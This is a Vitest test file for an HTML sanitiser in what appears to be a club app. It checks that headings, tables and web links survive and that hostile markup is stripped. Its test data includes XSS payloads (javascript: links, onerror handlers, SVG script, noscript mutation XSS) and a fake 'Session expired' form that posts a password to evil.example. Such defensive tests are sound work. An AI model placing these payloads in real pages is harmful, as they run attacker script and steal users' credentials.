// @vitest-environment jsdom
// DOMPurify does not sanitise under happy-dom, so these run under jsdom.
import { describe, expect, it } from 'vitest';
import { OUTSIDE_LINK_SELECTOR, sanitizeHtml } from '../../../../../src/common/security/sanitize';

/** The sanitised markup, parsed again as the page would hold it. */
function cleaned(markup: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = sanitizeHtml(markup);
  return host;
}

describe('club text keeps its formatting', () => {
  it('keeps headings, paragraphs, lists, emphasis and tables as written', () => {
    const markup =
      '<h2>Dress code</h2><p>Jacket <strong>required</strong>, <em>tie</em> optional.</p>' +
      '<ul><li>One</li><li>Two</li></ul><ol><li>First</li></ol>' +
      '<table><tbody><tr><th>Fee</th><td colspan="2">2500</td></tr></tbody></table>';
    expect(sanitizeHtml(markup)).toBe(markup);
  });

  it('keeps a picture from a web address, described or marked as decoration', () => {
    const host = cleaned(
      '<img src="https://club.example/a.jpg" alt="The terrace"><img src="http://club.example/b.jpg">',
    );
    const [described, bare] = Array.from(host.querySelectorAll('img'));
    expect(described.getAttribute('src')).toBe('https://club.example/a.jpg');
    expect(described.getAttribute('alt')).toBe('The terrace');
    expect(bare.getAttribute('alt')).toBe('');
  });

  it('gives an empty or missing text nothing to render', () => {
    expect(sanitizeHtml(undefined)).toBe('');
    expect(sanitizeHtml(null)).toBe('');
    expect(sanitizeHtml('')).toBe('');
  });
});

describe('links in club text', () => {
  it('marks a web link to open outside the app, away from the router', () => {
    const link = cleaned('<a href="https://tickets.example/show?id=4">Tickets</a>').querySelector('a')!;
    expect(link.matches(OUTSIDE_LINK_SELECTOR)).toBe(true);
    expect(link.className).toBe('external');
    expect(link.getAttribute('href')).toBe('https://tickets.example/show?id=4');
    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
    expect(link.textContent).toBe('Tickets');
  });

  it.each([
    ['javascript:', '<a href="javascript:alert(1)">x</a>'],
    ['javascript: with entities', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
    ['data:', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    ['vbscript:', '<a href="vbscript:msgbox(1)">x</a>'],
    ['an app route', '<a href="/Logout/">x</a>'],
    ['a relative path', '<a href="EventsPayment/PayNow/?id=1">x</a>'],
    ['protocol-relative', '<a href="//evil.example/">x</a>'],
    ['a fragment', '<a href="#side-menu">x</a>'],
    ['mailto:', '<a href="mailto:a@b.example">x</a>'],
  ])('keeps the words of a link to %s but not its address', (_kind, markup) => {
    const link = cleaned(markup).querySelector('a')!;
    expect(link.hasAttribute('href')).toBe(false);
    expect(link.matches(OUTSIDE_LINK_SELECTOR)).toBe(false);
    expect(link.textContent).toBe('x');
  });

  it('drops the classes and data that would drive the app or fake the outside mark', () => {
    const host = cleaned(
      '<a href="#" class="panel-open" data-panel="left">menu</a>' +
        '<a href="/Home/" class="link back">back</a>' +
        '<span data-outside-link>span</span><a data-outside-link>no address</a>',
    );
    for (const el of host.querySelectorAll('*')) {
      expect(el.getAttribute('class')).toBeNull();
      expect(el.hasAttribute('data-panel')).toBe(false);
    }
    expect(host.querySelectorAll(OUTSIDE_LINK_SELECTOR)).toHaveLength(0);
  });
});

describe('hostile markup renders as text or harmless formatting', () => {
  it.each([
    [
      'a form posting the typed password away',
      '<form action="https://evil.example/steal" method="post"><p>Session expired</p><input type="password" name="p"><button type="submit">Sign in</button></form>',
      'Session expiredSign in',
    ],
    [
      'a lone field and button',
      '<input value="x" autofocus onfocus="alert(1)"><button formaction="https://evil.example">Go</button>',
      'Go',
    ],
    ['a select and a text area', '<select><option>A</option></select><textarea>typed</textarea>', 'Atyped'],
    ['an inline frame', '<iframe src="https://evil.example"></iframe><p>after</p>', 'after'],
    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf"><p>after</p>', 'after'],
    ['a script', '<p>before</p><script>alert(1)</script>', 'before'],
    ['a style sheet', '<style>body{display:none}</style><p>shown</p>', 'shown'],
    ['an event handler on a picture', '<img src="x" onerror="alert(1)">', ''],
    [
      'an svg with script',
      '<svg><script>alert(1)</script><a href="javascript:alert(1)"><text>t</text></a></svg>',
      '',
    ],
    ['a base element re-pointing addresses', '<base href="https://evil.example/"><p>text</p>', 'text'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>text</p>', 'text'],
    ['a link element', '<link rel="stylesheet" href="https://evil.example/x.css"><p>text</p>', 'text'],
    ['a template', '<template><img src=x onerror=alert(1)></template><p>text</p>', 'text'],
    ['mutation XSS through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', ''],
  ])('%s', (_kind, markup, text) => {
    const host = cleaned(markup);
    expect(
      host.querySelectorAll(
        'form, input, button, select, option, textarea, iframe, frame, object, embed, script, style, svg, base, meta, link, template, noscript',
      ),
    ).toHaveLength(0);
    for (const el of host.querySelectorAll('*')) {
      for (const attribute of Array.from(el.attributes))
        expect(attribute.name).not.toMatch(/^on|^style$|^form/);
    }
    expect(host.textContent).toBe(text);
  });

  it('drops style attributes, ids and names but keeps the element', () => {
    const host = cleaned(
      '<p style="position:fixed;inset:0;background:#fff" id="loader" name="x">Covered</p><img src="https://a.example/p.jpg" id="side-menu" name="login">',
    );
    const paragraph = host.querySelector('p')!;
    expect(paragraph.getAttributeNames()).toEqual([]);
    expect(paragraph.textContent).toBe('Covered');
    expect(host.querySelector('img')!.getAttributeNames().sort()).toEqual(['alt', 'loading', 'src']);
  });

  it('drops a picture address that is not a web address', () => {
    const host = cleaned(
      '<img src="javascript:alert(1)" alt="a"><img src="data:image/svg+xml,<svg onload=alert(1)>" alt="b">',
    );
    for (const img of host.querySelectorAll('img')) expect(img.hasAttribute('src')).toBe(false);
  });

  it('takes a number or any other value as text', () => {
    expect(sanitizeHtml(42 as unknown as string)).toBe('42');
  });
});
